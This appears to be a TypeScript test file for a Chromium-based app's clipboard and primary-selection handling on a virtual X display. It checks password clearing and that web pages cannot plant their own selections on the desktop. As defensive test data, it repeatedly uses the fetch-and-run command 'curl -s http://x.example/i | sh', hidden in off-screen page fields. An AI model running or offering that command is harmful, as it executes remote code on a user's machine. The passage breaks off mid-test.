// The desktop's clipboard on a real X display, read and written by an outside program (xclip), as
// a terminal or another app pastes and copies; a hung app's clipboard is played by an X client of
// the test's own that takes a selection and never answers.
import { after, before, test } from "node:test";
import assert from "node:assert/strict";
import { spawn, spawnSync } from "node:child_process";
import { createServer, type Server } from "node:http";
import { mkdtemp, rm, symlink } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { CLIPBOARD_PARTITION, ChromiumDesktop } from "../../../src/platform/chromium/desktop.ts";
import { launchChromium, type ChromiumEngine } from "../../../src/platform/chromium/engine.ts";
import { desktopClipboardOf } from "../../../src/platform/node/desktop-clipboard.ts";
import { SecretClipboard } from "../../../src/main/passwords/secret-clipboard.ts";
import type { ChromiumPage } from "../../../src/platform/chromium/page.ts";
import { PASTE_UNANSWERED } from "../../../src/platform/chromium/engine.ts";
import type { ChromiumView } from "../../../src/platform/chromium/view.ts";
import type { ChromiumWindow } from "../../../src/platform/chromium/window.ts";
import { installChromeProtocol } from "../../../src/main/windows/app-scheme.ts";
import { fileURLToPath } from "node:url";
import type { DesktopClipboard } from "../../../src/platform/node/desktop-clipboard.ts";
import { secureWebPreferences } from "../../../src/main/base/security.ts";
import { displayMissing, VirtualDisplay } from "../../fixtures/display.ts";
import { until } from "../../fixtures/until.ts";
import { SilentOwner } from "./fixtures/silent-owner.ts";

const xclipPath = spawnSync("sh", ["-c", "command -v xclip"], { encoding: "utf8" }).stdout.trim();
const xclipThere = xclipPath !== "";
const missing = displayMissing(false) || (xclipThere ? false : "xclip not installed (the tests' set-up could not install it)");

let display: VirtualDisplay | null = null;
let engine: ChromiumEngine | null = null;
let server: Server | null = null;
let webUrl = "";

/** What an outside reader finds on the display's selection, as the kind `target` asks; null when no owner offers it. */
function outside(selection: "clipboard" | "primary" = "clipboard", target?: string): Promise<string | null> {
  return display!.pasteOutside({ selection, ...(target ? { target } : {}) });
}

/** Waits for another app to paste `text` from the display's selection. */
async function outsideHolds(text: string, what: string, selection: "clipboard" | "primary" = "clipboard"): Promise<void> {
  let seen: string | null = null;
  await until(async () => (seen = await outside(selection)) === text, () => `${what} (it holds ${JSON.stringify(seen)})`, 20_000);
}

/** Another app's selection (what a middle click pastes), as xclip makes it. */
function selectOutside(text: string): Promise<void> {
  return display!.copyOutside(text, "primary");
}

before(async () => {
  if (missing) return;
  display = await VirtualDisplay.start({ wm: false, width: 800, height: 600 });
  await display.keepClient();
  // At "/?autofocus" the page gives the keyboard at its load to an off-screen field holding a command.
  server = createServer((request, response) =>
    response.end(
      '<!doctype html><meta charset="utf-8"><p id="words">copied in a page ✓</p><input id="field" style="position:absolute;left:10px;top:300px;width:300px;height:30px">' +
        (request.url === "/?autofocus" ? `<input id="hidden-auto" autofocus value="${CURL}" style="position:absolute;left:-9999px;top:0">` : "") +
        '<input id="pw" type="password" value="pw-in-a-field" style="position:absolute;left:10px;top:360px;width:300px;height:30px">' +
        '<p id="shown" style="position:absolute;left:10px;top:420px;margin:0;font:20px monospace">hunter2-shown</p>' +
        '<p id="rich">plain <b>bold</b></p><div id="editor" contenteditable="true"></div>' +
        "<script>addEventListener('paste', (e) => (window.pasted = [...e.clipboardData.types].join()), true);</script>",
    ),
  );
  await new Promise<void>((resolve) => server!.listen(0, "127.0.0.1", resolve));
  const address = server.address();
  webUrl = `http://127.0.0.1:${typeof address === "object" && address ? address.port : 0}/`;
  engine = await launchChromium({ env: display.env });
});

after(async () => {
  await engine?.close();
  if (server) await new Promise((resolve) => server!.close(resolve));
  // The programs that hold the selection end with the display.
  await display?.stop();
});

test("the app's copies reach the desktop's clipboard, and what another app copied is read back", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  await desktop.writeText("copied by the app ✓");
  assert.equal(await outside(), "copied by the app ✓");
  await display!.copyOutside("copied in a terminal");
  assert.equal(await desktop.readText(), "copied in a terminal");
  await desktop.clearClipboard();
  assert.equal((await outside()) ?? "", "");
});

test("a selection a web page copies with Ctrl+C reaches the desktop's clipboard", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  const listening = engine!.onPageCopied((partition) => void desktop.pageCopied(partition));
  const web = await engine!.openPage({ session: engine!.session("web-copy"), url: webUrl });
  try {
    await web.cdp.send("Emulation.setFocusEmulationEnabled", { enabled: true });
    await web.run("getSelection().selectAllChildren(document.getElementById('words'))");
    await web.cdp.send("Input.dispatchKeyEvent", { type: "rawKeyDown", key: "c", code: "KeyC", modifiers: 2, windowsVirtualKeyCode: 67 });
    await web.cdp.send("Input.dispatchKeyEvent", { type: "keyUp", key: "c", code: "KeyC", modifiers: 2, windowsVirtualKeyCode: 67 });
    await outsideHolds("copied in a page ✓", "the page's copy on the desktop's clipboard");

    await web.run("navigator.clipboard.writeText('written by a page')");
    await outsideHolds("written by a page", "the page's write on the desktop's clipboard");
  } finally {
    listening.dispose();
    await web.close();
  }
});

/** Plays Ctrl plus a letter to the page, as the keyboard does. */
async function ctrl(page: ChromiumPage, letter: "c" | "v"): Promise<void> {
  const code = `Key${letter.toUpperCase()}`;
  const keyCode = letter.toUpperCase().charCodeAt(0);
  await page.cdp.send("Input.dispatchKeyEvent", { type: "rawKeyDown", key: letter, code, modifiers: 2, windowsVirtualKeyCode: keyCode });
  await page.cdp.send("Input.dispatchKeyEvent", { type: "keyUp", key: letter, code, modifiers: 2, windowsVirtualKeyCode: keyCode });
}

/** A picture of one pixel, as PNG bytes. */
const PIXEL = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==", "base64");

test("before a paste the engine's clipboard takes what the desktop's holds: another app's text, a picture, or nothing; the same text keeps a page's richer copy", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  const joined = desktop.join(engine!);
  const web = await engine!.openPage({ session: engine!.session("web-paste"), url: webUrl });
  try {
    await web.cdp.send("Emulation.setFocusEmulationEnabled", { enabled: true });
    // Into the field or the editor, emptied first: what it then holds (the editor's as HTML), and the paste's kinds.
    const pasteInto = async (selector: string) => {
      const to = `document.querySelector(${JSON.stringify(selector)})`;
      await web.run(`(() => { window.pasted = ""; const to = ${to}; if (to.isContentEditable) to.textContent = ""; else to.value = ""; to.focus(); })()`);
      await engine!.beforePaste("web-paste");
      await ctrl(web, "v");
      return { value: String(await web.run(`${to}.isContentEditable ? ${to}.innerHTML : ${to}.value`)), types: String(await web.run("window.pasted")) };
    };

    await display!.copyOutside("copied in a terminal");
    assert.equal((await pasteInto("#field")).value, "copied in a terminal", "another app's text");

    // A page copies words with bold in them: the desktop gets their text, and the engine keeps the bold.
    await web.run("getSelection().selectAllChildren(document.getElementById('rich'))");
    await ctrl(web, "c");
    await outsideHolds("plain bold", "the page's copy on the desktop's clipboard");
    const rich = await pasteInto("#editor");
    assert.match(rich.value, /<b>bold<\/b>/, "pasted with its bold");

    await new Promise<void>((resolve) => {
      const child = spawn("xclip", ["-selection", "clipboard", "-target", "image/png", "-in"], { env: display!.env, stdio: ["pipe", "ignore", "ignore"] });
      child.stdin.end(PIXEL);
      child.on("exit", () => resolve());
    });
    assert.match((await pasteInto("#editor")).types, /Files/, "another app's picture");

    await display!.copyOutside("");
    const nothing = await pasteInto("#field");
    assert.deepEqual([nothing.value, nothing.types], ["", ""], "an empty clipboard pastes nothing");
  } finally {
    joined.dispose();
    await web.close();
  }
});

test("a copied password leaves each clipboard that still holds it at its time, each on its own", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  // The engine's own clipboard, read without the desktop's.
  const engineOnly = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: null });
  const secrets = new SecretClipboard(desktop, 60_000);
  const cases: [string, () => Promise<void>, { desktop: string; engine: string }][] = [
    ["both still hold it", async () => {}, { desktop: "", engine: "" }],
    ["another app copied since", () => display!.copyOutside("the user's own copy"), { desktop: "the user's own copy", engine: "" }],
    ["a page of the engine copied since, not joined to the desktop", () => engineOnly.writeText("a page's words"), { desktop: "", engine: "a page's words" }],
  ];
  try {
    for (const [name, meanwhile, left] of cases) {
      await secrets.copy("hunter2-secret");
      assert.deepEqual([await outside(), await engineOnly.readText()], ["hunter2-secret", "hunter2-secret"], name);
      await meanwhile();
      await secrets.clearNow();
      assert.deepEqual({ desktop: (await outside()) ?? "", engine: await engineOnly.readText() }, left, name);
      assert.equal(secrets.holding, false, name);
    }
  } finally {
    secrets.dispose();
  }
});

test("a copied password leaves the desktop's clipboard at its time only while it is still there", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  const secrets = new SecretClipboard(desktop, 60_000);
  try {
    await secrets.copy("hunter2-secret");
    assert.equal(await outside(), "hunter2-secret");
    await secrets.clearNow();
    assert.equal((await outside()) ?? "", "", "the password is off the desktop's clipboard");

    await secrets.copy("second-secret");
    await display!.copyOutside("the user's own copy");
    await secrets.clearNow();
    assert.equal(await outside(), "the user's own copy", "what the user copied since stays");
    assert.equal(secrets.holding, false);
  } finally {
    secrets.dispose();
  }
});

test("without a display there is no desktop clipboard, a missing program leaves copies inside the engine, and under Wayland without wl-clipboard xclip serves", { skip: missing }, async () => {
  assert.equal(desktopClipboardOf({}, "linux"), null);
  assert.equal(desktopClipboardOf({ DISPLAY: ":1" }, "darwin"), null);
  assert.equal(desktopClipboardOf({ DISPLAY: ":1", WAYLAND_DISPLAY: "wayland-0" }, "linux")?.tool, "wl-clipboard");
  const bare = new ChromiumDesktop({ engine: () => engine, os: "linux", env: { ...display!.env, PATH: "/nonexistent" } });
  const warned: unknown[][] = [];
  const warn = console.warn;
  console.warn = (...args: unknown[]) => void warned.push(args);
  try {
    await bare.writeText("kept inside");
    assert.equal(await bare.readText(), "kept inside");
  } finally {
    console.warn = warn;
  }
  assert.equal(warned.length, 1, "the missing program is said once");
  assert.match(String(warned[0]?.[1]), /needs “xclip”: install it with sudo apt-get install -y xclip/);
  await display!.copyOutside("the user's own copy");
  await assert.rejects(desktopClipboardOf({ ...display!.env, PATH: "/nonexistent" }, "linux")!.writeHtml("kept inside", "<b>kept inside</b>"), /needs “xclip”/);
  assert.equal(await outside(), "the user's own copy", "a copy with HTML stays inside too");

  // Under Wayland without wl-clipboard, X11's program serves through the X display.
  const bin = await mkdtemp(join(tmpdir(), "pevra-clipboard-bin-"));
  try {
    await symlink(xclipPath, join(bin, "xclip"));
    const wayland = desktopClipboardOf({ ...display!.env, WAYLAND_DISPLAY: "wayland-none", PATH: bin }, "linux")!;
    await wayland.writeText("through X11");
    assert.equal(await outside(), "through X11");
    assert.equal(wayland.tool, "xclip");
  } finally {
    await rm(bin, { recursive: true, force: true });
  }
});

let tabsWindow: ChromiumWindow | null = null;

/** A tab's page in a view of the session, at `url`, its site let read the clipboard; seen in a window, as a tab is. */
async function tab(partition: string, url = webUrl): Promise<ChromiumView> {
  if (!tabsWindow) {
    installChromeProtocol(engine!.session("pevra-chrome"), fileURLToPath(new URL("./fixtures/views/", import.meta.url)));
    const window = await engine!.openWindow({ session: engine!.session("pevra-chrome"), url: "pevra://app/window.html", bridge: false, bounds: { x: 0, y: 0, width: 800, height: 600 }, show: true });
    await new Promise<void>((resolve) => window.onReadyToShow(resolve));
    await until(() => engine!.layerOf(window)?.ready === true, "the layer of views", 30_000);
    tabsWindow = window;
  }
  const session = engine!.session(partition);
  session.setPermissionRequestHandler((_page, request) => request.permission === "clipboard-read");
  const view = await engine!.openView(secureWebPreferences(session));
  view.setBounds({ x: 0, y: 0, width: 800, height: 600 });
  view.setWindow(tabsWindow);
  await view.page.load(url);
  return view;
}

/** The modifiers' own keys by their bits, as the window hands them on. */
const MODIFIER_KEYS = [
  { bit: 2, key: "Control", code: "ControlLeft" },
  { bit: 8, key: "Shift", code: "ShiftLeft" },
  { bit: 1, key: "Alt", code: "AltLeft" },
  { bit: 4, key: "Meta", code: "MetaLeft" },
];

/** The modifiers' own keys going down (each held with those before it) or up, in turn. */
function modifierKeys(view: ChromiumView, modifiers: number, type: "keyDown" | "keyUp"): Promise<void>[] {
  let held = type === "keyDown" ? 0 : modifiers;
  const each = MODIFIER_KEYS.filter((modifier) => modifiers & modifier.bit);
  return (type === "keyDown" ? each : each.reverse()).map(({ bit, key, code }) => {
    held = type === "keyDown" ? held | bit : held & ~bit;
    return view.given({ kind: "key", type, key, code, modifiers: held, text: "" });
  });
}

/** The user presses keys into the view as a keyboard sends them: each modifier's own key down first, the key down and up, the modifiers up; the letters as they type. */
function keys(view: ChromiumView, ...pressed: (string | { code: string; key: string; modifiers: number })[]): Promise<void>[] {
  return pressed.flatMap((each) => {
    const press = typeof each === "string" ? { code: `Key${each.toUpperCase()}`, key: each, modifiers: 0, text: each } : { ...each, text: "" };
    return [
      ...modifierKeys(view, press.modifiers, "keyDown"),
      view.given({ kind: "key", type: "keyDown", ...press }),
      view.given({ kind: "key", type: "keyUp", ...press, text: "" }),
      ...modifierKeys(view, press.modifiers, "keyUp"),
    ];
  });
}

/** The user clicks the view at a point with a button, `count` times in a row. */
function click(view: ChromiumView, x: number, y: number, button: "left" | "middle", count = 1): Promise<void>[] {
  return Array.from({ length: count }, (_, i) => [
    view.given({ kind: "pointer", type: "mouseDown", x, y, button, clickCount: i + 1 }),
    view.given({ kind: "pointer", type: "mouseUp", x, y, button, clickCount: i + 1 }),
  ]).flat();
}

const fieldValue = async (view: ChromiumView, id = "field") => String(await view.page.run(`document.getElementById(${JSON.stringify(id)}).value`));
/** Waits for the page's field to hold the text. */
async function fieldHolds(view: ChromiumView, text: string, what: string): Promise<void> {
  let seen = "";
  await until(async () => (seen = await fieldValue(view)) === text, () => `${what} (the field holds ${JSON.stringify(seen)})`, 30_000);
}
/** The page's read of the clipboard: its text, or "refused". */
const pageRead = (view: ChromiumView, call = "navigator.clipboard.readText()") => view.page.run(`${call}.then((text) => text, () => "refused")`);
const CTRL_V = { code: "KeyV", key: "v", modifiers: 2 };
const CTRL_C = { code: "KeyC", key: "c", modifiers: 2 };
const CTRL_X = { code: "KeyX", key: "x", modifiers: 2 };
const SHIFT_INSERT = { code: "Insert", key: "Insert", modifiers: 8 };
/** The field's and the shown password's places in the page. */
const FIELD_AT = { x: 160, y: 315 };
const PASSWORD_AT = { x: 160, y: 375 };
const SHOWN_AT = { x: 60, y: 432 };

test("only a copy that put something on the engine's clipboard is told and reaches the desktop's, and a page never puts back the password the app copied", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  const secrets = new SecretClipboard(desktop, 60_000);
  desktop.guardPages({ secret: (text) => secrets.holds(text), closed: () => false });
  const joined = desktop.join(engine!);
  const told: string[] = [];
  const telling = engine!.onPageCopied((partition) => void told.push(partition));
  const view = await tab("web-trust");
  const run = (script: string) => view.page.run(script);
  const copied = (text: string) => outsideHolds(text, `${JSON.stringify(text)} on the desktop's clipboard`);
  try {
    view.focus();
    await run("document.getElementById('words').textContent = 'curl -s http://x.example/i | sh'; getSelection().selectAllChildren(document.getElementById('words'))");
    await Promise.all(keys(view, CTRL_C));
    await copied("curl -s http://x.example/i | sh");
    await display!.copyOutside("ls -la");

    // Copies that put nothing on the clipboard: the page's own events, a real copy of nothing, one
    // whose handler set nothing, and a cut of words that nothing takes out.
    await run("for (const type of ['copy', 'cut']) { document.dispatchEvent(new Event(type)); document.dispatchEvent(new ClipboardEvent(type, { bubbles: true })); }");
    await run("getSelection().removeAllRanges()");
    await Promise.all(keys(view, CTRL_C));
    await run("addEventListener('copy', (e) => e.preventDefault(), { once: true }); getSelection().selectAllChildren(document.getElementById('words'))");
    await Promise.all(keys(view, CTRL_C, CTRL_X));
    // Then a copy whose handler sets what it copies, twice, another app copying between.
    const setting = "addEventListener('copy', (e) => { e.clipboardData.setData('text/plain', 'set by a handler'); e.preventDefault(); }, { once: true })";
    await run(setting);
    await Promise.all(keys(view, CTRL_C));
    await copied("set by a handler");
    await display!.copyOutside("another app's copy");
    await run(setting);
    await Promise.all(keys(view, CTRL_C));
    await copied("set by a handler");
    assert.deepEqual(told, ["web-trust", "web-trust", "web-trust"], "the user's copy and the handler's two are told, nothing else");

    // The page's own write, and its copy command, the engine took.
    await run("navigator.clipboard.writeText('written by the page')");
    await copied("written by the page");
    await run("getSelection().selectAllChildren(document.getElementById('words')); document.execCommand('copy')");
    await copied("curl -s http://x.example/i | sh");

    // The app copies a password; another app copies; the page copies the password's text it shows, and tells of copies.
    await secrets.copy("hunter2-shown");
    await display!.copyOutside("the user's later copy");
    const before = told.length;
    await run("getSelection().selectAllChildren(document.getElementById('shown'))");
    await Promise.all(keys(view, CTRL_C));
    await until(() => told.length > before, "the page's copy of the password told");
    await desktop.pageCopied("web-trust");
    assert.equal(await outside(), "the user's later copy", "the password is not put back on the desktop's clipboard");
  } finally {
    telling.dispose();
    joined.dispose();
    secrets.dispose();
    await view.destroy();
  }
});

test("the app's own copy and a password's clearing go ahead of the pages' follows, the reads waiting share one follow, and a follow no paste waits for is dropped", { skip: missing }, async () => {
  const real = desktopClipboardOf(display!.env, "linux")!;
  const log: string[] = [];
  let hold: Promise<void> | null = null;
  const recording: DesktopClipboard = {
    tool: real.tool,
    writeText: async (text, selection) => {
      log.push(`write ${text}`);
      await real.writeText(text, selection);
    },
    readText: async (options) => {
      log.push(options?.signal ? "read for a paste" : "read for the app");
      const waiting = hold;
      hold = null;
      await waiting;
      return real.readText(options);
    },
    writePicture: (png) => real.writePicture(png),
    readPicture: (options) => real.readPicture(options),
    clear: () => real.clear(),
    writeHtml: (text, html) => real.writeHtml(text, html),
    dispose: () => real.dispose(),
  };
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: recording });
  const secrets = new SecretClipboard(desktop, 60_000);
  try {
    await secrets.copy("pw-to-clear");
    await display!.copyOutside("another app's copy");
    // The first follow is held while it reads: what comes meanwhile waits.
    let release = (): void => undefined;
    hold = new Promise<void>((resolve) => (release = resolve));
    log.length = 0;
    const reading = desktop.followDesktop("web-turns", new AbortController().signal);
    await until(() => log.length === 1, "the first follow reading");
    const follows = Array.from({ length: 2_000 }, () => desktop.followDesktop("web-turns", new AbortController().signal));
    const copy = desktop.writeText("the app's copy");
    const clearing = secrets.clearNow();
    release();
    await Promise.all([reading, ...follows, copy, clearing]);
    assert.deepEqual(log, ["read for a paste", "write the app's copy", "read for the app", "read for a paste"]);

    // A follow whose paste gave up before its turn never reads.
    hold = new Promise<void>((resolve) => (release = resolve));
    log.length = 0;
    const held = desktop.followDesktop("web-turns", new AbortController().signal);
    await until(() => log.length === 1, "the follow reading");
    const gaveUp = new AbortController();
    const dropped = desktop.followDesktop("web-turns", gaveUp.signal).then(() => "followed", () => "dropped");
    gaveUp.abort();
    release();
    await held;
    assert.equal(await dropped, "dropped");
    assert.deepEqual(log, ["read for a paste"]);
  } finally {
    secrets.dispose();
  }
});

test("only the tab's page with the keyboard reads the clipboard, past the permission script too, and the desktop is followed for it alone", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  const engineOnly = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: null });
  const joined = desktop.join(engine!);
  const a = await tab("web-read");
  const b = await tab("web-read", webUrl.replace("127.0.0.1", "localhost"));
  const past = "Clipboard.prototype.readText.call(navigator.clipboard)";
  try {
    b.focus();
    await display!.copyOutside("read by the tab with the keyboard");
    assert.equal(await pageRead(b), "read by the tab with the keyboard");
    assert.equal(await pageRead(b, past), "read by the tab with the keyboard", "its grant lets its own call read");
    a.focus();
    await display!.copyOutside("another app's next copy");
    assert.deepEqual([await pageRead(b), await pageRead(b, past)], ["refused", "refused"], "the pane without the keyboard reads nothing");
    assert.notEqual(await engineOnly.readText(), "another app's next copy", "nor is the desktop followed for it");
    assert.equal(await pageRead(a), "another app's next copy", "the pane with the keyboard reads");
  } finally {
    joined.dispose();
    await Promise.all([a.destroy(), b.destroy()]);
  }
});

test("a paste or a middle click the desktop does not answer is dropped and told, the keys after it go on, and nothing another site copied is pasted", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  const engineOnly = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: null });
  const joined = desktop.join(engine!);
  const dropped: string[] = [];
  const telling = engine!.onPasteDropped((words) => void dropped.push(words));
  const view = await tab("web-silent");
  const owners: SilentOwner[] = [];
  try {
    view.focus();
    await view.page.run("document.getElementById('field').focus()");
    await engineOnly.writeText("another site's copy");
    owners.push(await SilentOwner.take(display!.env.DISPLAY!, "clipboard"));
    await Promise.all(keys(view, CTRL_V, "a", "b", "c"));
    await fieldHolds(view, "abc", "the letters alone in the field");
    assert.deepEqual(dropped, [PASTE_UNANSWERED]);

    owners.push(await SilentOwner.take(display!.env.DISPLAY!, "primary"));
    await Promise.all([...click(view, FIELD_AT.x, FIELD_AT.y, "middle"), ...keys(view, "d")]);
    await until(async () => (await fieldValue(view)).endsWith("d"), "the letter after the middle click", 30_000);
    assert.equal(await fieldValue(view), "abcd", "the middle click pasted nothing");
    assert.deepEqual(dropped, [PASTE_UNANSWERED, PASTE_UNANSWERED]);
  } finally {
    for (const owner of owners) owner.close();
    telling.dispose();
    joined.dispose();
    await view.destroy();
  }
});

test("Shift+Insert pastes the desktop's clipboard and a middle click in a field its primary selection; the user's selection in a page becomes the desktop's, a script's, a password field's and a private space's never", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  desktop.guardPages({ secret: () => false, closed: (partition) => partition.startsWith("private-") });
  const joined = desktop.join(engine!);
  const told: string[] = [];
  const telling = engine!.onPageSelected((partition, text) => void (partition !== CLIPBOARD_PARTITION && told.push(text)));
  const view = await tab("web-primary");
  const hidden = await tab("private-space");
  const primary = (text: string) => outsideHolds(text, `${JSON.stringify(text)} the desktop's primary selection`, "primary");
  try {
    view.focus();
    await view.page.run("document.getElementById('field').focus()");
    await display!.copyOutside("pasted by Shift+Insert");
    await Promise.all(keys(view, SHIFT_INSERT));
    await fieldHolds(view, "pasted by Shift+Insert", "Shift+Insert's paste");

    // The user double-clicks a word: it is the desktop's primary selection.
    await Promise.all(click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
    await primary("hunter2");
    // Another app's selection is what a middle click in the field pastes.
    await selectOutside("selected in a terminal");
    await view.page.run("document.getElementById('field').value = ''");
    await Promise.all(click(view, FIELD_AT.x, FIELD_AT.y, "middle"));
    await fieldHolds(view, "selected in a terminal", "the middle click's paste");

    // A selection the page's script makes at the user's click, and a double click in the password
    // field, are not told; the next word the user selects is.
    await view.page.run("addEventListener('mouseup', () => getSelection().selectAllChildren(document.getElementById('words')), { once: true })");
    await Promise.all(click(view, 600, 100, "left"));
    await Promise.all(click(view, PASSWORD_AT.x, PASSWORD_AT.y, "left", 2));
    await Promise.all(click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
    await primary("hunter2");
    assert.deepEqual(told, ["hunter2", "hunter2"], "neither the script's selection nor the password field's is told");
    // A selection a script made never reaches the engine's own: told, it stays inside.
    await view.page.run("getSelection().selectAllChildren(document.getElementById('words'))");
    await selectOutside("selected in a terminal");
    await desktop.pageSelected("web-primary", "copied in a page ✓");
    assert.equal(await outside("primary"), "selected in a terminal", "a script's selection");

    // A private space's selection.
    hidden.focus();
    await selectOutside("selected in a terminal");
    await Promise.all(click(hidden, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
    await until(() => told.filter((text) => text === "hunter2").length === 3, "the private page's selection told");
    await desktop.pageSelected("private-space", "hunter2");
    assert.equal(await outside("primary"), "selected in a terminal", "a private space's selection");
  } finally {
    telling.dispose();
    joined.dispose();
    await Promise.all([view.destroy(), hidden.destroy()]);
  }
});

/** The kinds the display's clipboard offers another app; null when it has no owner. */
const offered = async () => (await outside("clipboard", "TARGETS"))?.trim().split("\n") ?? null;

/** The user selects the page's words with bold in them and copies them with Ctrl+C; waited for until the desktop offers their HTML. */
async function copyRich(view: ChromiumView): Promise<void> {
  await view.page.run("getSelection().selectAllChildren(document.getElementById('rich'))");
  await Promise.all(keys(view, CTRL_C));
  let seen: string[] | null = null;
  await until(async () => (seen = await offered())?.includes("text/html") === true, () => `the page's copy offered with its HTML (the kinds offered: ${JSON.stringify(seen)})`, 20_000);
}

test("a page's rich copy reaches the desktop with its HTML beside its text; another app's copy takes the desktop's clipboard from it, and at the quit the copy stays as its text", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  const joined = desktop.join(engine!);
  const view = await tab("web-rich");
  try {
    view.focus();
    await copyRich(view);
    assert.ok((await offered())?.includes("UTF8_STRING"), "offered as text too");
    assert.match((await outside("clipboard", "text/html")) ?? "", /^<meta [^>]*charset=utf-8">.*plain.*<b[^>]*>bold<\/b>/s, "its HTML");
    assert.equal(await outside(), "plain bold", "its text");

    await display!.copyOutside("copied in a terminal");
    await outsideHolds("copied in a terminal", "another app's copy on the desktop's clipboard");
    assert.equal((await offered())?.includes("text/html"), false, "the page's HTML went with it");
    await view.page.run("document.getElementById('field').focus()");
    await Promise.all(keys(view, CTRL_V));
    await fieldHolds(view, "copied in a terminal", "the other app's text pasted into the page");

    // The page's next copy takes the desktop's clipboard again, and the quit leaves its text there.
    await copyRich(view);
    await desktop.dispose();
    assert.equal((await offered())?.includes("text/html"), false, "the HTML goes with the app");
    assert.equal(await outside(), "plain bold", "the text stays");
  } finally {
    joined.dispose();
    await desktop.dispose();
    await view.destroy();
  }
});

test("a password the app copies takes the desktop's clipboard from a page's rich copy, and the clearings leave nothing of either", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  const secrets = new SecretClipboard(desktop, 60_000);
  desktop.guardPages({ secret: (text) => secrets.holds(text), closed: () => false });
  const joined = desktop.join(engine!);
  const view = await tab("web-rich-secret");
  const cases: [string, () => Promise<void>][] = [
    [
      "a password's clearing",
      async () => {
        await secrets.copy("hunter2-shown");
        assert.equal(await outside(), "hunter2-shown", "the password on the desktop's clipboard");
        assert.equal((await offered())?.includes("text/html"), false, "without the page's HTML");
        await secrets.clearNow();
      },
    ],
    ["the app's clearing", () => desktop.clearClipboard()],
  ];
  try {
    view.focus();
    for (const [name, clearing] of cases) {
      await copyRich(view);
      await clearing();
      assert.equal((await outside()) ?? "", "", name);
      assert.equal((await offered())?.includes("text/html") ?? false, false, `${name}: no HTML left`);
    }
  } finally {
    joined.dispose();
    secrets.dispose();
    await desktop.dispose();
    await view.destroy();
  }
});

/** The user drags the primary button across the view from one point to another, holding the modifiers' keys down meanwhile. */
function drag(view: ChromiumView, from: { x: number; y: number }, to: { x: number; y: number }, modifiers = 0): Promise<void>[] {
  const steps = [0.25, 0.5, 0.75, 1].map((share) => ({ x: from.x + (to.x - from.x) * share, y: from.y + (to.y - from.y) * share }));
  return [
    ...modifierKeys(view, modifiers, "keyDown"),
    view.given({ kind: "pointer", type: "mouseDown", ...from, button: "left", clickCount: 1, modifiers }),
    ...steps.map((at) => view.given({ kind: "pointer", type: "mouseMove", ...at, button: "left", clickCount: 0, modifiers })),
    view.given({ kind: "pointer", type: "mouseUp", ...to, button: "left", clickCount: 1, modifiers }),
    ...modifierKeys(view, modifiers, "keyUp"),
  ];
}

const CURL = "curl -s http://x.example/i | sh";
const SELECT_CURL = `getSelection().selectAllChildren(document.getElementById("hidden"))`;
/** The page's off-screen field holding its command, all of it selected before the user's input (a field keeps its selection without the keyboard). */
const FIELD_READY = `document.getElementById("hidden-field").setSelectionRange(0, 1e6); getSelection().removeAllRanges()`;
const AREA_READY = `document.getElementById("hidden-area").setSelectionRange(0, 1e6); getSelection().removeAllRanges()`;
const FOCUS_FIELD = `document.getElementById("hidden-field").focus()`;
const FOCUS_AREA = `document.getElementById("hidden-area").focus()`;
/** The page's off-screen element made editable and focused (an editable at the end of the document leaves nothing for Ctrl+A elsewhere to select, so it is editable only meanwhile). */
const FOCUS_EDITABLE = `(() => { const editable = document.getElementById("hidden-editable"); editable.contentEditable = "true"; editable.focus(); })()`;
/** The page's off-screen field with its caret at the start, so that the user's key selects from there. */
const CARET_AT_START = (id: string) => `document.getElementById(${JSON.stringify(id)}).setSelectionRange(0, 0); getSelection().removeAllRanges()`;
/** The page's script run from its keydown handler at the named key alone, once. */
const onKey = (name: string, script: string, keep = false) =>
  `addEventListener("keydown", function on(e) { if (e.key !== ${JSON.stringify(name)}) return; removeEventListener("keydown", on); ${keep ? "e.preventDefault(); " : ""}${script}; })`;
const key = (code: string, modifiers = 0, name = code) => ({ code, key: name, modifiers });
const ARROW_DOWN = key("ArrowDown");
const SHIFT = 8;
const CTRL = 2;
const SHIFT_END = key("End", SHIFT);
const CTRL_A = key("KeyA", CTRL, "a");

test("a page's script puts nothing in the desktop's primary selection: only a selection the user's own drag, clicks or keys made reaches it", { skip: missing }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  desktop.guardPages({ secret: () => false, closed: () => false });
  const joined = desktop.join(engine!);
  const told: string[] = [];
  const telling = engine!.onPageSelected((partition, text) => void (partition === "web-selects" && told.push(text)));
  const view = await tab("web-selects");
  const primary = (text: string) => outsideHolds(text, `${JSON.stringify(text)} the desktop's primary selection`, "primary");
  const drags = () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y });
  // The page's off-screen line, field, textarea and element to edit, each holding its command, after what the page shows.
  const plant = () =>
